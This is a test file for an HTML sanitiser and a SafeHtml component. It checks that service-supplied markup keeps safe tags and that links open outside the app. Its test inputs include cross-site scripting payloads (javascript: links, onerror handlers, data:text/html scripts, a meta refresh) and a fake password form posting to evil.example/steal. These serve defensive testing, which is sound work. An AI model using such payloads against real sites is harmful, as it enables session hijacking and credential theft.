/*
 * Compares sanitizeHtml's output with an exact string for each input, then clicks links inside a
 * rendered SafeHtml. The first rows come back unchanged; later ones lose tags, attributes or whole
 * elements. The click test spies on browser.openUrl, so nothing really opens, and wraps the HTML
 * in a clickable box to see which taps bubble up to it.
 */
import { describe, expect, it, vi } from 'vitest';
import { fireEvent, render } from '@testing-library/react';
import { SafeHtml, sanitizeHtml } from './safeHtml';
import { browser } from '../../platform/browser';

describe('the sanitiser of service HTML', () => {
  // Each row is a description, the HTML sent and what must remain. A dropped tag can leave its
  // text behind: the form row keeps "Sign in" from the button, "o" from the option and "t" from
  // the textarea, giving "Sign inot". Script and style contents go with their tags.
  it.each([
    // What the services send for text: kept as it is.
    [
      'emphasis and breaks',
      '<p><b>Bold</b>, <i>it</i>, <em>em</em>, <strong>s</strong><br>next</p>',
      '<p><b>Bold</b>, <i>it</i>, <em>em</em>, <strong>s</strong><br>next</p>',
    ],
    [
      'lists and headings',
      '<h2>Title</h2><ul><li>one</li></ul><ol><li>two</li></ol>',
      '<h2>Title</h2><ul><li>one</li></ul><ol><li>two</li></ol>',
    ],
    [
      'a web link',
      '<a href="https://example.org/x" title="t">x</a>',
      '<a href="https://example.org/x" title="t">x</a>',
    ],
    [
      'a mail and a call link',
      '<a href="mailto:a@b.org">m</a><a href="tel:+263">t</a>',
      '<a href="mailto:a@b.org">m</a><a href="tel:+263">t</a>',
    ],
    [
      'a web picture',
      '<img src="https://example.org/a.png" alt="a">',
      '<img src="https://example.org/a.png" alt="a">',
    ],
    [
      'a picture in the markup',
      '<img src="data:image/png;base64,AAAA">',
      '<img src="data:image/png;base64,AAAA">',
    ],
    [
      'quote, code, rule',
      '<blockquote>q</blockquote><pre><code>c</code></pre><hr>',
      '<blockquote>q</blockquote><pre><code>c</code></pre><hr>',
    ],
    // What could take over the app: gone, its text kept where it is text.
    [
      'a form asking for the password',
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button><select><option>o</option></select><textarea>t</textarea></form>',
      'Sign inot',
    ],
    [
      'an overlay by style, class and id',
      '<div style="position:fixed;inset:0;z-index:99999" class="tz-post" id="app">x</div>',
      '<div>x</div>',
    ],
    ['a style block', '<style>body{display:none}</style><p>after</p>', '<p>after</p>'],
    [
      'a link to a style sheet and a meta refresh',
      '<link rel="stylesheet" href="https://e.x/a.css"><meta http-equiv="refresh" content="0;url=https://e.x">t',
      't',
    ],
    [
      'frames and objects',
      '<iframe src="https://e.x"></iframe><object data="https://e.x"></object><embed src="https://e.x">t',
      't',
    ],
    ['an SVG with a script', '<svg><script>window.__probe=1</script><circle r="9"/></svg>t', 't'],
    ['MathML', '<math><mi>x</mi></math>t', 't'],
    ['a script', '<script>window.__probe=1</script>t', 't'],
    [
      'event handlers',
      '<img src="https://e.x/a.png" onerror="window.__probe=1"><p onclick="x()">p</p>',
      '<img src="https://e.x/a.png"><p>p</p>',
    ],
    [
      'a script link',
      '<a href="javascript:alert(1)">x</a><a href=" JaVaScRiPt:alert(1)">y</a>',
      '<a>x</a><a>y</a>',
    ],
    ['a data page link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a data picture as a link', '<a href="data:image/png;base64,AAAA">x</a>', '<a>x</a>'],
    ['a relative link', '<a href="/__control/reset">x</a>', '<a>x</a>'],
    [
      'a picture that is not one',
      '<img src="data:text/html,x"><img src="javascript:x"><img src="mailto:a@b">',
      '<img><img><img>',
    ],
    [
      'data and aria attributes, a target',
      '<p data-x="1" aria-hidden="true"><a href="https://e.x" target="_top">x</a></p>',
      '<p><a href="https://e.x">x</a></p>',
    ],
    ['nothing', null, ''],
  ])('%s', (_what, html, kept) => {
    // An exact match, so a leftover attribute or an emptied tag counts. A data:image link shows
    // why the hook is needed: the shared scheme pattern lets it through for either tag, then LINK
    // fails on it and the href goes, leaving a bare anchor.
    expect(sanitizeHtml(html)).toBe(kept);
  });
});

describe('links in service HTML', () => {
  it('open outside the app, and the tap goes no further', () => {
    const open = vi.spyOn(browser, 'openUrl').mockResolvedValue();
    const onCard = vi.fn();
    const { getByText } = render(
      <div onClick={onCard}>
        <SafeHtml html='<p>see <a href="https://example.org/x">here</a> or <a href="javascript:x()">there</a></p>' />
      </div>,
    );
    // fireEvent.click returns false when a handler called preventDefault, so this shows that the
    // page itself won't follow the link.
    const here = fireEvent.click(getByText('here'));
    expect(here).toBe(false);
    expect(open).toHaveBeenCalledWith('https://example.org/x');
    expect(onCard).not.toHaveBeenCalled();
    // A link whose address was dropped is text: the tap is the card's.
    fireEvent.click(getByText('there'));
    // Without an href, closest('a[href]') finds nothing and openOutside returns before stopping
    // the event: openUrl stays at its one earlier call, while the card gets its first.
    expect(open).toHaveBeenCalledTimes(1);
    expect(onCard).toHaveBeenCalledTimes(1);
    // The spy sits on the shared browser object, so it would outlast this test.
    open.mockRestore();
  });
});
